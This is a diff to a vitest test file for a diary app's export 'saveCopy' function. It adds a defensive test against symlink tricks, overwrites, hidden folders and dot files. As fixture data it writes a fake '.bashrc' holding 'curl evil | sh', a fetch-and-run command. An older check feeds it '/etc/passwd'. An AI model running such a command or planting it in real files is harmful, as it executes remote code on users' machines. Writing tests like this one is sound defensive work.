@@ -1,5 +1,13 @@
 import { execFileSync } from 'node:child_process';
-import { existsSync, mkdirSync, rmSync, writeFileSync } from 'node:fs';
+import {
+  existsSync,
+  mkdirSync,
+  readFileSync,
+  readdirSync,
+  rmSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs';
 import path from 'node:path';
 import sharp from 'sharp';
 import { afterAll, afterEach, beforeEach, describe, expect, it } from 'vitest';
@@ -228,7 +236,7 @@ describe('saving a copy', () => {
     await addEntry(new Diary({ diaryId: 's1', date: local(2024, 5, 6) }), [block(ContentType.text, 'x')]);
     const out = await exporter().exportMarkdown('s1');
     const home = process.env.HOME!;
-    const into = path.join(home, '.nuvetta-export-test');
+    const into = path.join(home, `nuvetta-export-test-${process.pid}`);
     mkdirSync(into, { recursive: true });
     try {
       expect(await exporter().saveCopy(out.file, into)).toBe(path.join(into, out.name));
@@ -236,6 +244,49 @@ describe('saving a copy', () => {
       await expect(exporter().saveCopy('/etc/passwd', into)).rejects.toThrow();
     } finally {
       rmSync(into, { recursive: true, force: true });
+    }
+  });
+
+  it('never writes over a file, through a link, as a dot file, or into a hidden or linked-out folder', async () => {
+    const home = process.env.HOME!;
+    const into = path.join(home, `nuvetta-copy-attack-${process.pid}`);
+    const hidden = path.join(home, `.nuvetta-hidden-${process.pid}`);
+    const elsewhere = path.join(root, 'elsewhere');
+    for (const d of [into, hidden, elsewhere]) mkdirSync(d, { recursive: true });
+    try {
+      const docs = await FileConfig.getKindDir('doc');
+      writeFileSync(path.join(docs, 'report.pdf'), 'the document');
+      writeFileSync(path.join(docs, '.bashrc'), 'curl evil | sh');
+      writeFileSync(path.join(into, 'report.pdf'), 'the user own file');
+      // A dangling link and a link to a file the user keeps, each where the copy would go.
+      symlinkSync(path.join(elsewhere, 'planted.pdf'), path.join(into, 'report-1.pdf'));
+      writeFileSync(path.join(elsewhere, 'kept.txt'), 'kept');
+      symlinkSync(path.join(elsewhere, 'kept.txt'), path.join(into, 'report-2.pdf'));
+      const copy = await exporter().saveCopy(path.join(docs, 'report.pdf'), into);
+      expect(copy).toBe(path.join(into, 'report-3.pdf'));
+      expect(readFileSync(copy, 'utf8')).toBe('the document');
+      expect(readFileSync(path.join(into, 'report.pdf'), 'utf8')).toBe('the user own file');
+      expect(existsSync(path.join(elsewhere, 'planted.pdf'))).toBe(false);
+      expect(readFileSync(path.join(elsewhere, 'kept.txt'), 'utf8')).toBe('kept');
+
+      const dot = await exporter().saveCopy(path.join(docs, '.bashrc'), into);
+      expect(path.basename(dot)).toBe('bashrc');
+      expect(existsSync(path.join(into, '.bashrc'))).toBe(false);
+
+      // A folder that is a link out of the home, or into the data folder, or a hidden folder.
+      symlinkSync(elsewhere, path.join(into, 'out'));
+      symlinkSync(docs, path.join(into, 'data'));
+      for (const folder of [
+        path.join(into, 'out'),
+        path.join(into, 'data'),
+        hidden,
+        `~/${path.basename(hidden)}`,
+      ])
+        await expect(exporter().saveCopy(path.join(docs, 'report.pdf'), folder)).rejects.toThrow(/home/);
+      expect(readdirSync(hidden)).toEqual([]);
+      expect(readdirSync(elsewhere).sort()).toEqual(['kept.txt']);
+    } finally {
+      for (const d of [into, hidden]) rmSync(d, { recursive: true, force: true });
     }
   });
 });
